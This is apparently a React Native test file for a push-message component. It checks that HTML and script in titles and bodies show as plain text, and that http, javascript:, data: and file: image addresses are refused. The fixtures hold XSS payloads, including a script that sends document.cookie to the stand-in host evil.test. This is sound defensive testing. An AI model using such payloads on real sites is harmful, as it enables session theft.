import { fireEvent, screen, waitFor } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';

import { renderWithApp } from '../../testing/renderwithapp';
import { loadOtherScreens } from '../loadotherscreens';
import { PushMessageBox } from './pushmessagebox';

const HTML_TITLE = '<b>Lift</b> <img src=x onerror="alert(1)"> &amp; <a href="javascript:alert(1)">hier</a>';
const HTML_BODY = '<script>fetch("https://evil.test/?c="+document.cookie)</script><p style="x">Text &lt;b&gt;</p>';
/**
 * 20000 times 9 characters plus the 11 of the ending, 180011 in all; the markup at the very end
 * shows whether the text was cut.
 */
const LONG = 'Achtung! '.repeat(20000) + '<i>Ende</i>';

describe('push message with hostile data', () => {
  // The picture view comes with the other screens' chunk; on a cold transform cache, loading it
  // takes longer than one test may.
  beforeAll(() => loadOtherScreens(), 120_000);

  it.each([
    [
      'HTML in title and body, plain-http picture',
      { title: HTML_TITLE, body: HTML_BODY, image: 'http://evil.test/p.jpg' },
    ],
    ['very long texts, script picture', { title: LONG, body: LONG, image: 'javascript:alert(1)' }],
    ['data picture', { title: 'x', body: 'y', image: 'data:image/svg+xml,<svg onload="alert(1)"/>' }],
    ['local file picture', { title: 'x', body: 'y', image: 'file:///data/data/app/prefs.xml' }],
  ])('%s: shows the texts letter for letter as plain text and loads no picture', async (_name, message) => {
    await renderWithApp(<PushMessageBox message={message} season="winter" />);
    expect(screen.getByTestId('push-title').props.children).toBe(message.title);
    expect(screen.getByTestId('push-body').props.children).toBe(message.body);
    // A picture still waiting for its view would have the test id push-picture-loading, so finding
    // the empty box means the address was turned down, not merely late.
    expect(screen.getByTestId('push-picture-empty')).toBeTruthy();
    expect(screen.queryByTestId('push-picture')).toBeNull();
  });

  it('an https picture is loaded', async () => {
    await renderWithApp(
      <PushMessageBox message={{ title: 't', image: 'https://cdn.example/p.jpg' }} season="sommer" />,
    );
    // The picture view is set from a resolved promise after the first render, so the test has to
    // wait for it.
    expect(JSON.stringify((await screen.findByTestId('push-picture')).props.source)).toContain(
      '"uri":"https://cdn.example/p.jpg"',
    );
  });
});

describe('push message pictures', () => {
  it('the tutorial picture is shown whole: a full-width box of its 1170 × 450 proportions, the picture contained in it', async () => {
    await renderWithApp(<PushMessageBox message={{ title: 't', image: 'pntutorial' }} season="winter" />);
    const box = StyleSheet.flatten(screen.getByTestId('push-picture-box').props.style);
    expect(box).toMatchObject({ width: '100%', aspectRatio: 1170 / 450 });
    expect(box.height).toBeUndefined();
    const pic = screen.getByTestId('push-picture');
    expect(StyleSheet.flatten(pic.props.style)).toMatchObject({ width: '100%', height: '100%' });
    expect(pic.props.resizeMode).toBe('contain');
    // once the box is laid out, the picture's height is set in pixels at the same proportions
    fireEvent(screen.getByTestId('push-picture-box'), 'layout', {
      nativeEvent: { layout: { x: 0, y: 0, width: 390, height: 150 } },
    });
    await waitFor(() =>
      expect(StyleSheet.flatten(screen.getByTestId('push-picture').props.style)).toEqual({ width: 390, height: 150 }),
    );
  });
});
